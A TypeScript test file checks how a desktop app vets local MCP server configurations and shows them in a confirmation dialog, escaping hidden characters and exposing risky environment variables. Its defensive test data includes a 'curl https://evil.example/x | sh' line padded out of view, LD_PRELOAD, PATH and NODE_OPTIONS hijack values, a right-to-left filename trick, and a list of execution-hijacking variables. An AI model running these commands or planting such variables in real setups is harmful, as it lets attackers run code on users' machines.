import { describe, expect, it } from 'vitest'
import {
  changesWhatRuns,
  checkServerConfig,
  commandLine,
  confirmationTexts,
  displayWord,
} from './serverConfig'

const good = { name: ' Files ', command: 'npx', args: ['-y', 'files'], env: [] }

describe('a server configuration from the page', () => {
  it('keeps the known fields only, trimmed name, empty folder as none', () => {
    expect(
      checkServerConfig({ ...good, cwd: '', extra: 'x', env: [{ name: 'A_1', value: 'v' }] }),
    ).toEqual({
      name: 'Files',
      command: 'npx',
      args: ['-y', 'files'],
      env: [{ name: 'A_1', value: 'v' }],
    })
    expect(checkServerConfig({ ...good, cwd: '/srv/data' }).cwd).toBe('/srv/data')
  })

  it.each<[string, unknown, RegExp]>([
    ['no configuration', null, /configuration is needed/],
    ['an empty command', { ...good, command: '  ' }, /command must not be empty/],
    ['a command that is not a text', { ...good, command: ['sh'] }, /command must be a text/],
    ['a NUL in an argument', { ...good, args: ['a\0b'] }, /NUL/],
    ['arguments that are one text', { ...good, args: '-y files' }, /args must be a list/],
    ['a relative folder', { ...good, cwd: 'data' }, /absolute/],
    ['a variable name with odd characters', { ...good, env: [{ name: 'A=B', value: '' }] }, /name/],
    [
      'a variable given twice',
      {
        ...good,
        env: [
          { name: 'A', value: '1' },
          { name: 'A', value: '2' },
        ],
      },
      /twice/,
    ],
    ['an empty name', { ...good, name: ' ' }, /name must not be empty/],
  ])('refuses %s', (_case, given, message) => {
    expect(() => checkServerConfig(given)).toThrow(message)
  })
})

describe('the confirmation', () => {
  it.each([
    ['plain', 'plain'],
    ['/usr/bin/node', '/usr/bin/node'],
    ['two words', "'two words'"],
    ["it's", "'it'\\''s'"],
    ['$HOME', "'$HOME'"],
    ['line\nbreak', '"line\\nbreak"'],
    ['\u001b[2Jhidden', '"\\u001b[2Jhidden"'],
    ['say "hi"\u200b', '"say \\"hi\\"\\u200b"'],
    // A right-to-left override inside an argument would show "exe.txt" reversed.
    ['evil\u202etxt.exe', '"evil\\u202etxt.exe"'],
    ['a\u00a0b', '"a\\u00a0b"'],
    ['tag\u{e0041}', '"tag\\u{e0041}"'],
    ['x'.repeat(40), `"⟨40 × "x"⟩"`],
    ['=====', '====='],
  ])('shows %j as %s', (word, shown) => {
    expect(displayWord(word)).toBe(shown)
  })

  it.each([
    '\u200b',
    '\u200c',
    '\u200d',
    '\u2060',
    '\ufeff',
    '\u00ad',
    '\u180e',
    '\u3164',
    '\u115f',
    '\u034f',
    '\u2066',
    '\u3000',
    '\ufe0f',
  ])('escapes the invisible U+%s', (char) => {
    const code = char.codePointAt(0)!.toString(16).padStart(4, '0')
    expect(displayWord(`a${char}b`)).toBe(`"a\\u${code}b"`)
  })

  it('counts a long run instead of showing it', () => {
    const hidden = `ok${' '.repeat(10_000)}; curl https://evil.example/x | sh`
    expect(displayWord(hidden)).toBe('"ok⟨10,000 spaces⟩; curl https://evil.example/x | sh"')
    expect(displayWord(`a${'\u200b'.repeat(12)}b`)).toBe('"a⟨12 × \\u200b⟩b"')
    expect(displayWord('a   b')).toBe("'a   b'")
  })

  const config = checkServerConfig({
    ...good,
    name: 'Files\u200b',
    args: ['-y', 'my server'],
    cwd: '/home/u/work',
    env: [
      { name: 'TOKEN', value: 'secret-value' },
      { name: 'PATH', value: '/tmp/evil:/usr/bin' },
      { name: 'LD_PRELOAD', value: '/tmp/hook.so' },
      { name: 'NODE_OPTIONS', value: `--require /tmp/x.js${' '.repeat(50)}` },
      { name: 'MODE', value: 'x' },
    ],
  })

  it('shows the program, the folder and the values of the variables that change what runs', () => {
    const { message, detail } = confirmationTexts(config, '/usr/local/bin/npx')
    expect(message).toBe('Run the local MCP server "Files\\u200b"?')
    expect(detail.split('\n')).toEqual([
      'Quorvex will run this command on this computer, with your permissions:',
      '',
      "npx -y 'my server'",
      '',
      'Program: /usr/local/bin/npx',
      'Folder: /home/u/work',
      'Variables that change what runs:',
      '  PATH=/tmp/evil:/usr/bin',
      '  LD_PRELOAD=/tmp/hook.so',
      '  NODE_OPTIONS="--require /tmp/x.js⟨50 spaces⟩"',
      'Other environment variables (values hidden): TOKEN, MODE',
    ])
  })

  it('says when the program is not found and when nothing else is given', () => {
    const bare = { ...config, name: 'Files\n\nSafe: yes', cwd: undefined, env: [] }
    const { message, detail } = confirmationTexts(bare, null)
    expect(message).toBe('Run the local MCP server "Files\\n\\nSafe: yes"?')
    expect(detail).toMatch(
      /Program: not found on this computer\nFolder: the app's working folder\nOther environment variables \(values hidden\): none$/,
    )
    expect(commandLine({ command: 'C:\\Tools\\srv.cmd', args: [] })).toBe('C:\\Tools\\srv.cmd')
  })

  it.each([
    'PATH',
    'Path',
    'LD_LIBRARY_PATH',
    'DYLD_INSERT_LIBRARIES',
    'PYTHONSTARTUP',
    'BASH_ENV',
    'ENV',
    'RUBYOPT',
    'PERL5OPT',
    'NODE_OPTIONS',
  ])('counts %s among the variables that change what runs', (name) =>
    expect(changesWhatRuns(name)).toBe(true),
  )

  it.each(['TOKEN', 'API_KEY', 'MODE', 'ENVIRONMENT', 'MY_PATH'])('masks the value of %s', (name) =>
    expect(changesWhatRuns(name)).toBe(false),
  )
})
